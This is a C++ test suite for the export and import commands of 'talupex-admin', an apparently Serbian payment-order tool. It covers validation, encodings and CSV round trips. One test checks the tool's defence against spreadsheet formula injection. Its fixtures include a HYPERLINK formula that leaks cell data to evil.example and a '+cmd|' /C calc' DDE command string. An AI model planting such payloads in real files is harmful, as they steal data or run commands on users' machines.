// talupex-admin export and import over real working folders.
#include "AdminTool.h"
#include "TempDatabase.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <gtest/gtest.h>
#include <iterator>
#include <map>
#include <regex>
#include <thread>

using testsupport::runAdmin;
using testsupport::TempWorkingFolder;
using testsupport::ToolRun;

namespace {

// Binary mode keeps CR, LF and the 0x1A byte as they are, which the size and CRLF checks rely on.
// A file that cannot be opened reads as an empty string, so a missing export shows up as a failed
// comparison.
std::string readFile(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// Replaces whatever the file held. The temporary stream closes at the end of the statement, so the
// bytes are written out before the next runAdmin starts. The string_view carries its own length,
// which lets a text with a NUL in it through whole.
void writeFile(const std::string& path, std::string_view bytes) {
    std::ofstream(path, std::ios::binary) << bytes;
}

::testing::AssertionResult succeeds(const ToolRun& run) {
    if (run.status == 0)
        return ::testing::AssertionSuccess();
    // The tool's own output goes into the failure text, so a failed ASSERT_TRUE shows why the
    // command refused and not just that it did.
    return ::testing::AssertionFailure()
           << "exit status " << run.status << "\nstdout: " << run.out << "\nstderr: " << run.err;
}

// The value lists passed with these names must follow this order, with DATUM last.
const char* kColumns = "sifkom, rbr, pl_opis, pl_tr, pr_opis, pr_tr, pr_pnb21, pr_pnb22, sifpl, "
                       "iznos, sv_opis, mestodat, datum";

} // namespace

TEST(ExportCommand, OnePayerAccountPerFileAndNothingWrittenOnARefusal) {
    TempWorkingFolder folder;
    folder.insertOrder(kColumns, "'1', 1, 'Petar', '160-5100000000123-09', 'Vodovod', "
                                 "'840-0000000123456-09', '97', '3512345678901', '221', 10.50, "
                                 "'Voda', 'Niš, 1.12.2026', '2026-12-18'");
    folder.insertOrder(kColumns, "'2', 1, 'Ana', '205000000000000185', 'EPS', "
                                 "'840-0000000123456-09', ' ', ' ', '221', 3, 'Struja', 'Niš', "
                                 "'2026-12-18'");
    // Same payer as the first order, but with the account written without dashes:
    // 160-5100000000123-09 and 160510000000012309 must count as one account. This order also
    // carries two faults, model 97 with a blank reference and the payment code 2__.
    folder.insertOrder(kColumns, "'3', 1, 'Petar', '160510000000012309', 'Vodovod', "
                                 "'840-0000000123456-09', '97', ' ', '2__', 1, 'Voda', 'Niš', "
                                 "'2026-12-18'");
    const std::string out = folder.file("nalozi.txt");
    // Old content stands in the target file, so that each refusal below can be shown to leave an
    // existing file untouched, neither emptied nor half written.
    writeFile(out, "stari");

    ToolRun run = runAdmin(folder.path(), {"export", "halcom", out});
    EXPECT_EQ(run.status, 1);
    // Three orders but two accounts: the dashed and undashed spellings are merged, and the message
    // gives both accounts in their 18-digit form.
    EXPECT_NE(run.err.find("nalozi su sa 2 računa platioca (160510000000012309, "
                           "205000000000000185)"),
              std::string::npos)
        << run.err;
    EXPECT_EQ(readFile(out), "stari");

    // Petar's account: his two orders, the second refused twice; every reason listed.
    run = runAdmin(folder.path(),
                   {"export", "halcom", out, "--payer-account", "160-5100000000123-09"});
    EXPECT_EQ(run.status, 1);
    // The number in the message is the order's ID, not its place: the first order in a new folder
    // gets ID 2, so the third gets 4. Both faults of the one order are reported, and the closing
    // line counts reasons, not orders.
    EXPECT_EQ(run.err, "nalog 4, PR_PNB22: model 97 bez poziva na broj\n"
                       "nalog 4, SIFPL: šifra plaćanja \"2__\" nije tri cifre\n"
                       "talupex-admin export: " +
                           out + " nije upisan (razloga: 2).\n");
    EXPECT_EQ(readFile(out), "stari");

    // The filter leaves the good order alone: the file holds it, with its totals.
    run = runAdmin(folder.path(), {"export", "halcom", out, "--payer-account", "160510000000012309",
                                   "--from", "1", "--to", "1"});
    ASSERT_TRUE(succeeds(run));
    EXPECT_EQ(run.out, "U " + out + " upisano naloga: 1.\n");
    const std::string file = readFile(out);
    // Two records of 182 bytes, one of 219 and the closing 0x1A byte make 584 bytes. The exact
    // size has to hold before the fixed offsets below mean anything.
    ASSERT_EQ(file.size(), 182u * 2 + 219 + 1);
    // Offset 63 of the second record holds the totals: 10.50 is written in hundredths as 1050 with
    // leading zeros, followed by the number of orders, 1.
    EXPECT_EQ(file.substr(182 + 63, 20), "00000000000105000001");
    EXPECT_EQ(file.back(), '\x1A');

    // Options of one format are refused with another.
    run = runAdmin(folder.path(), {"export", "rol", out, "--encoding", "utf-16le"});
    // Status 2 stands for a wrong command line, while 1 above stands for orders that cannot be
    // exported.
    EXPECT_EQ(run.status, 2);
}

TEST(ImportCommand, CsvRoundTripGivesTheSameFileButForId) {
    TempWorkingFolder first;
    // A deleted order moves the IDs of the first folder away from the second's.
    first.insertOrder("pl_opis", "'prvi'");
    // Deleting the row does not give its ID back, so the orders that follow start at 3 here and at
    // 2 in the second folder. Without this the two files would be equal and the check that they
    // differ would fail.
    first.execute("delete from virman");
    // The texts hold what CSV handling easily damages: a comma, quotes, a line break inside a
    // field, Cyrillic letters, doubled and trailing spaces. The next order sets just two columns,
    // so the round trip also covers the values of columns nobody filled in.
    first.insertOrder(kColumns,
                      "'10', 2, 'Perić, \"Pera\"' || ascii_char(13) || ascii_char(10) || "
                      "'Cara Dušana 1', '160-5100000000123-09', 'Љубица', '840-0000000123456-09', "
                      "'97', '35 123', '221', 12345.67, 'Voda,  struja ', 'Šabac, 1.12.2026', "
                      "'2026-12-18'");
    first.insertOrder("sifkom, rbr", "'9', 1");
    const std::string a = first.file("a.csv");
    ASSERT_TRUE(succeeds(runAdmin(first.path(), {"export", "csv", a})));

    TempWorkingFolder second;
    ToolRun run = runAdmin(second.path(), {"import", a});
    ASSERT_TRUE(succeeds(run));
    EXPECT_EQ(run.out, "Iz " + a + " uvezeno naloga: 2.\n");
    const std::string b = second.file("b.csv");
    ASSERT_TRUE(succeeds(runAdmin(second.path(), {"export", "csv", b})));

    const std::string exported = readFile(a);
    EXPECT_NE(exported, readFile(b)); // the IDs differ
    // Matches the ID at the start of each row. The line break inside the payer's text is also a
    // CRLF, but it is followed by a letter and so is left alone; test data with digits and a comma
    // after such a break would be altered too.
    const std::regex id("(^|\r\n)[0-9]+,");
    EXPECT_EQ(std::regex_replace(exported, id, "$1ID,"),
              std::regex_replace(readFile(b), id, "$1ID,"));
    EXPECT_NE(exported.find("\"Perić, \"\"Pera\"\"\r\nCara Dušana 1\""), std::string::npos)
        << exported;
    EXPECT_NE(exported.find(",12345.67,"), std::string::npos);
    EXPECT_NE(exported.find(",18.12.2026\r\n"), std::string::npos);
}

TEST(ImportCommand, SomeColumnsTakeTheDefaultsAndABadFileStoresNothing) {
    TempWorkingFolder folder;
    const std::string good = folder.file("dobar.csv");
    writeFile(good, "\xEF\xBB\xBFpl_opis,IZNOS,ID\nJovan,\"1,000.5\",77\n");
    ASSERT_TRUE(succeeds(runAdmin(folder.path(), {"import", good})));
    EXPECT_EQ(folder.scalar("select pl_opis || '|' || iznos || '|' || valuta || '|' || sifpl || "
                            "'|' || id from virman"),
              "Jovan|1000.50|RSD|2__|2");

    const std::string bad = folder.file("los.csv");
    writeFile(bad, "SIFKOM,IZNOS,DATUM,PL_TR,BOJA\n"
                   "1,2.50,31.12.2026,160-5100000000123-09,plava\n"
                   "2,1.234,31.02.2026,x,\n"
                   "3,,1.1.2026,123456789012345678901234567\n"
                   "\"4\n");
    const ToolRun run = runAdmin(folder.path(), {"import", bad});
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err, "red 1, kolona E (BOJA): tabela VIRMAN nema tu kolonu\n"
                       "red 3, kolona B (IZNOS): \"1.234\" nije iznos sa najviše 2 decimale\n"
                       "red 3, kolona C (DATUM): \"31.02.2026\" nije datum (dd.mm.gggg)\n"
                       "red 4: 4 polja, a kolona je 5\n"
                       "red 5: navodnik nije zatvoren\n"
                       "talupex-admin import: Datoteka nije uvezena (grešaka: 5); "
                       "ništa nije upisano.\n");
    EXPECT_EQ(folder.scalar("select count(*) from virman"), "1");
}

// A text a spreadsheet would run as a formula gets a leading apostrophe, and the import
// takes it off again: export, import and export give the same file but for the ID, for
// texts that really begin with an apostrophe and for every amount the column holds too.
TEST(ImportCommand, CsvCellsASpreadsheetWouldRunAreMarkedAndTheRoundTripStaysExact) {
    TempWorkingFolder first;
    const char* columns = "sifkom, pl_opis, pr_opis, sv_opis, iznos";
    // The two large amounts lie one hundredth apart. A double cannot tell them apart at this size,
    // so passing either through floating point would give the same figure for both.
    first.insertOrder(columns, "'1', '=HYPERLINK(\"http://evil.example/?\"&A1,\"Klik\")', "
                               "'@SUM(1+1)', '-2+3', 10000000000000000.00");
    first.insertOrder(columns, "'2', '+cmd|'' /C calc''!A0', ascii_char(9) || '=1+1', "
                               "'''=1+1', 9999999999999999.99");
    first.insertOrder(columns, "'3', '''Citat''', '''''@x', ascii_char(13) || '=1', -5");
    const std::string a = first.file("a.csv");
    ASSERT_TRUE(succeeds(runAdmin(first.path(), {"export", "csv", a})));
    const std::string exported = readFile(a);
    // An apostrophe is added when the text, after any apostrophes of its own, begins with one of
    // the marked characters: '=1+1 becomes ''=1+1, while 'Citat' stays as it is. The mark goes
    // inside the CSV quotes. The amount -5.00 begins with a minus but is a number, so it gets no
    // mark.
    for (const char* cell :
         {",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Klik\"\")\",", ",'@SUM(1+1),",
          ",'-2+3,", ",'+cmd|' /C calc'!A0,", ",'\t=1+1,", ",''=1+1,", ",'Citat',", ",'''@x,",
          ",\"'\r=1\",", ",10000000000000000.00,", ",9999999999999999.99,", ",-5.00,"})
        EXPECT_NE(exported.find(cell), std::string::npos) << cell << " not in\n" << exported;

    TempWorkingFolder second;
    ASSERT_TRUE(succeeds(runAdmin(second.path(), {"import", a})));
    const std::string b = second.file("b.csv");
    ASSERT_TRUE(succeeds(runAdmin(second.path(), {"export", "csv", b})));
    const std::regex id("(^|\r\n)[0-9]+,");
    EXPECT_EQ(std::regex_replace(exported, id, "$1ID,"),
              std::regex_replace(readFile(b), id, "$1ID,"));
    // Equal files alone could hide an apostrophe that was stored and then not added again by the
    // second export. Reading the columns themselves shows that the stored texts are the original
    // ones.
    EXPECT_EQ(second.scalar("select pl_opis || '|' || pr_opis || '|' || sv_opis from virman "
                            "where sifkom = '3'"),
              "'Citat'|''@x|\r=1");
}

// A CSV as a spreadsheet in Serbia saves it: semicolons, decimal commas, Windows-1250.
// Errors name the spreadsheet's row, which a line break inside quotes does not move.
TEST(ImportCommand, TheSerbianSpreadsheetsCsvImportsExactly) {
    TempWorkingFolder folder;
    const std::string file = folder.file("tabela.csv");
    writeFile(file, "SIFKOM;PL_OPIS;IZNOS;DATUM;SV_OPIS\r\n"
                    "12;\"\xC8"
                    "a\xE8"
                    "ak; \x8A"
                    "abac\";4.512,37;05.11.2026;Porez 11/2026\r\n"
                    "13;\xD0"
                    "or\xF0"
                    "e;12,5;1.12.2026;\"Plata, 11.2026\"\r\n"
                    "14;Ana;1000.5;01.12.2026;Zakup\r\n");
    ASSERT_TRUE(succeeds(runAdmin(folder.path(), {"import", file})));
    EXPECT_EQ(folder.scalar("select list(pl_opis || '|' || iznos || '|' || datum || '|' || "
                            "sv_opis, '#') from (select * from virman order by sifkom)"),
              "Čačak; Šabac|4512.37|2026-11-05|Porez 11/2026#Đorđe|12.50|2026-12-01|Plata, "
              "11.2026#Ana|1000.50|2026-12-01|Zakup");

    writeFile(file, "PL_OPIS;IZNOS\n\"Pera\nPeri\xE6\";1\nMika;jedan\n");
    const ToolRun run = runAdmin(folder.path(), {"import", file, "--encoding", "windows-1250"});
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err, "red 3, kolona B (IZNOS): \"jedan\" nije iznos sa najviše 2 decimale\n"
                       "talupex-admin import: Datoteka nije uvezena (grešaka: 1); ništa nije "
                       "upisano.\n");
    EXPECT_EQ(folder.scalar("select count(*) from virman"), "3");
}

// What `export csv --za-tabelu` writes, Python's csv module reads as the order's values, and
// the import takes back as they were.
TEST(ExportCommand, ForASpreadsheetReadsBackWithPythonsCsvModule) {
    TempWorkingFolder folder;
    folder.insertOrder(kColumns,
                       "'10', 2, 'Perić; \"Pera\"' || ascii_char(13) || ascii_char(10) || "
                       "'Cara Dušana 1', '160-5100000000123-09', 'Vodovod', "
                       "'840-0000000123456-09', '97', '35 123', '221', 4512.37, "
                       "'=Voda', 'Šabac, 1.12.2026', '2026-12-18'");
    const std::string out = folder.file("tabela.csv");
    ASSERT_TRUE(succeeds(runAdmin(folder.path(), {"export", "csv", out, "--za-tabelu"})));
    const std::string bytes = readFile(out);
    EXPECT_TRUE(bytes.starts_with("\xEF\xBB\xBFID;RBR;SIFKOM;")) << bytes.substr(0, 40);

    QProcess python;
    python.start(QStringLiteral("python3"),
                 {QStringLiteral(TALUPEX_SOURCE_DIR "/tests/tools/scripts/read_csv.py"),
                  QString::fromStdString(out)});
    if (!python.waitForStarted())
        GTEST_SKIP() << "python3 is not installed";
    ASSERT_TRUE(python.waitForFinished());
    ASSERT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    const QJsonArray records = QJsonDocument::fromJson(python.readAllStandardOutput()).array();
    ASSERT_EQ(records.size(), 2);
    std::map<std::string, std::string> read;
    for (qsizetype c = 0; c < records[0].toArray().size(); ++c)
        read[records[0].toArray()[c].toString().toStdString()] =
            records[1].toArray()[c].toString().toStdString();
    EXPECT_EQ(read["PL_OPIS"], "Perić; \"Pera\"\r\nCara Dušana 1");
    EXPECT_EQ(read["IZNOS"], "4512,37");
    EXPECT_EQ(read["DATUM"], "18.12.2026");
    EXPECT_EQ(read["SV_OPIS"], "'=Voda"); // a spreadsheet does not run it
    EXPECT_EQ(read["MESTODAT"], "Šabac, 1.12.2026");
    EXPECT_EQ(read["PR_PNB22"], "35 123");
    EXPECT_EQ(read["RBR"], "2");

    TempWorkingFolder second;
    ASSERT_TRUE(succeeds(runAdmin(second.path(), {"import", out})));
    const char* all = "select sifkom || rbr || pl_opis || pl_tr || pr_opis || pr_tr || pr_pnb21 || "
                      "pr_pnb22 || sifpl || iznos || sv_opis || mestodat || datum from virman";
    EXPECT_EQ(second.scalar(all), folder.scalar(all));

    EXPECT_EQ(runAdmin(folder.path(), {"export", "halcom", out, "--za-tabelu"}).status, 2);
}

// What no order may hold is refused by row and column: characters XML cannot carry (a
// bank's file could never be written) and dates the column cannot store.
TEST(ImportCommand, RefusesCharactersXmlCannotHoldAndDatesOutOfRangeByRowAndColumn) {
    TempWorkingFolder folder;
    const std::string bad = folder.file("los.csv");
    // One row holds a NUL: the file is written by its size.
    constexpr char kBytes[] = "PL_OPIS,SV_OPIS,DATUM\n"
                              "non\xEF\xBF\xBF"
                              "char,svrha,01.02.2026\n"
                              "Pera,x\xEF\xBF\xBE,01.02.2026\n"
                              "nul[\0]x,svrha,01.02.2026\n"
                              "\x1B[31mRED,svrha,01.02.2026\n"
                              "Pera,svrha,01.01.0000\n"
                              "Pera,\"tab\tcr\r\nlf\",31.12.9999\n";
    writeFile(bad, std::string_view(kBytes, sizeof kBytes - 1));
    const ToolRun run = runAdmin(folder.path(), {"import", bad});
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err,
              "red 2, kolona A (PL_OPIS): tekst sadrži znak U+FFFF koji nalog ne sme da ima\n"
              "red 3, kolona B (SV_OPIS): tekst sadrži znak U+FFFE koji nalog ne sme da ima\n"
              "red 4, kolona A (PL_OPIS): tekst sadrži znak U+0000 koji nalog ne sme da ima\n"
              "red 5, kolona A (PL_OPIS): tekst sadrži znak U+001B koji nalog ne sme da ima\n"
              "red 6, kolona C (DATUM): \"01.01.0000\" je van opsega datuma (01.01.0001 do "
              "31.12.9999)\n"
              "talupex-admin import: Datoteka nije uvezena (grešaka: 5); ništa nije "
              "upisano.\n");
    EXPECT_EQ(folder.scalar("select count(*) from virman"), "0");
}

// A file taken for UTF-8 (by the option, or for its mark or letters) that is not is refused
// naming the spreadsheet's row of its first bad byte; a file of many bad rows names the
// first thousand and counts the rest.
TEST(ImportCommand, NamesTheRowOfTheFirstByteThatIsNotUtf8AndCountsWhatItDoesNotList) {
    TempWorkingFolder folder;
    const struct {
        const char* bytes;
        bool option; // --encoding utf-8
        const char* refusal;
    } cases[] = {
        {"PL_OPIS\nPera\nMika\n\xC8"
         "a\xE8"
         "ak\n",
         true, "red 4: tekst nije UTF-8\n"},
        {"PL_OPIS\n\"Pera\n\xED\xA0\x80\"\n", true, "red 2: tekst nije UTF-8\n"}, // a surrogate
        {"PL_OPIS\nPera\n\xC0\xAF\n", true, "red 3: tekst nije UTF-8\n"},         // overlong
        {"PL_OPIS\nPera\xF4\x90\x80\x80\n", true, "red 2: tekst nije UTF-8\n"},   // past U+10FFFF
        {"\xEF\xBB\xBFPL_OPIS\nPera\n\xC8"
         "a\xE8"
         "ak\n",
         false, "red 3: tekst nije UTF-8\n"}, // the mark says UTF-8
        {"PL_OPIS\nPeri\xC4\x87\n\xC8"
         "a\xE8"
         "ak\n",
         false, "red 3: tekst nije UTF-8\n"}, // UTF-8 letters before the bad byte
        {"PL_OPIS\nPera\x81\n", false,
         "red 2: bajt 0x81 nije znak kodnog rasporeda Windows-1250\n"},
    };
    const std::string file = folder.file("kodovi.csv");
    for (const auto& c : cases) {
        writeFile(file, c.bytes);
        const ToolRun run = c.option
                                ? runAdmin(folder.path(), {"import", file, "--encoding", "utf-8"})
                                : runAdmin(folder.path(), {"import", file});
        EXPECT_EQ(run.status, 1) << c.bytes;
        EXPECT_EQ(run.err, std::string(c.refusal) +
                               "talupex-admin import: Datoteka nije uvezena (grešaka: 1); ništa "
                               "nije upisano.\n");
    }
    EXPECT_EQ(folder.scalar("select count(*) from virman"), "0");

    std::string rows = "IZNOS\n";
    for (int i = 0; i < 1500; ++i)
        rows += "x\n";
    writeFile(file, rows);
    const ToolRun run = runAdmin(folder.path(), {"import", file});
    EXPECT_EQ(run.status, 1);
    EXPECT_TRUE(
        run.err.starts_with("red 2, kolona A (IZNOS): \"x\" nije iznos sa najviše 2 decimale\n"))
        << run.err.substr(0, 200);
    EXPECT_NE(run.err.find("red 1001, kolona A (IZNOS):"), std::string::npos);
    EXPECT_EQ(run.err.find("red 1002, kolona A (IZNOS):"), std::string::npos);
    EXPECT_TRUE(run.err.ends_with("\n… i još 500\ntalupex-admin import: Datoteka nije uvezena "
                                  "(grešaka: 1500); ništa nije upisano.\n"))
        << run.err.substr(run.err.size() - 200);
}

// Ctrl+C while the rows are being stored ends the import with nothing stored. The
// database file grows only when rows are stored: that is when the signal comes.
TEST(ImportCommand, AnInterruptWhileStoringStoresNothing) {
    if (testsupport::onServer())
        GTEST_SKIP() << "the storing is seen by the growth of the folder's own database file";
    TempWorkingFolder folder;
    const std::string csv = folder.file("mnogo.csv");
    {
        std::ofstream out(csv, std::ios::binary);
        out << "SIFKOM,PL_OPIS,SV_OPIS,IZNOS\n";
        for (int i = 0; i < 60000; ++i)
            out << i % 1000 << ",Platilac " << i << ",Svrha plaćanja broj " << i << ",1.50\n";
    }
    const std::string database = folder.path() + "/talupex.fdb";
    const auto before = std::filesystem::file_size(database);
    testsupport::AdminProcess import(TALUPEX_ADMIN, folder.path(), {"import", csv});
    bool storing = false;
    for (int i = 0; i < 120000 && !storing; ++i) {
        std::error_code ec;
        const auto size = std::filesystem::file_size(database, ec);
        storing = !ec && size > before;
        if (!storing)
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
    ASSERT_TRUE(import.send(testsupport::Request::Interrupt));
    const ToolRun run = import.wait();
    ASSERT_TRUE(storing) << "the import was never seen storing: " << run.err;
    EXPECT_EQ(run.status, 130) << run.err;
    EXPECT_EQ(run.err, "talupex-admin import: prekinuto\n");
    EXPECT_EQ(folder.scalar("select count(*) from virman"), "0");
}
